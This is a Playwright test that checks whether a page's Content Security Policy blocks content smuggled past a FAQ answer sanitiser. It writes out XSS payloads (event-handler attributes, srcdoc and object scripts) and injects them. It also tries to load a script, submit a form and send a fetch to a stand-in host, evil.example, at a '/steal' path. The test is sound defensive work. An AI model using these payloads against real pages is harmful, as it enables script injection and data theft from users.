import type { Frame } from '@playwright/test';
import { expect, test, type Sim } from './fixtures';

async function moduleFrame(sim: Sim): Promise<Frame> {
  return (await (await sim.page.locator('#module').elementHandle())!.contentFrame())!;
}

// What the sanitiser takes out of an answer, put into the rendered answer the way the page puts
// its markup there (innerHTML): each piece would record itself in `ran` if it could run.
const PAST_THE_SANITISER = [
  '<img src="data:," onerror="window.ran.push(\'event handler\')">',
  '<svg><animate onbegin="window.ran.push(\'svg handler\')" attributeName="x" dur="1s"></animate></svg>',
  '<iframe src="https://evil.example/"></iframe>',
  '<iframe srcdoc="<script>parent.ran.push(\'frame\')</script>"></iframe>',
  '<object data="data:text/html,<script>parent.ran.push(\'plugin\')</script>"></object>',
  '<form action="https://evil.example/" id="stolen"><input name="q" value="x"></form>',
].join('');

test('the policy refuses what a FAQ answer could carry past the sanitiser', async ({ sim }) => {
  const module = await sim.launch(
    `faq_detail?params=${encodeURIComponent(JSON.stringify({ category: 'bulb', entityType: '1', guideType: 'RESET' }))}`,
  );
  await expect(module.getByRole('article')).toBeVisible();
  const frame = await moduleFrame(sim);

  const outcome = await frame.evaluate(async (markup) => {
    const w = window as unknown as { ran: string[] };
    w.ran = [];
    const refused: string[] = [];
    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.effectiveDirective));
    document.querySelector('.faq-answer')!.insertAdjacentHTML('beforeend', markup);
    const inline = document.createElement('script');
    inline.textContent = "window.ran.push('inline script')";
    document.body.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/x.js';
    document.body.append(remote);
    (document.getElementById('stolen') as HTMLFormElement).submit();
    let fetched = 'refused';
    try {
      await fetch('https://evil.example/steal');
      fetched = 'sent';
    } catch {
      // refused
    }
    await new Promise((resolve) => setTimeout(resolve, 500));
    return { ran: w.ran, refused: [...new Set(refused)].sort(), fetched };
  }, PAST_THE_SANITISER);

  expect(outcome).toEqual({
    ran: [],
    refused: expect.arrayContaining([
      'connect-src',
      'form-action',
      'frame-src',
      'object-src',
      'script-src-attr',
      'script-src-elem',
    ]),
    fetched: 'refused',
  });
  expect(sim.takePolicyViolations().length).toBeGreaterThan(0);
  // The page itself still works under the policy.
  await expect(module.getByRole('article').getByRole('img').first()).toBeVisible();
});
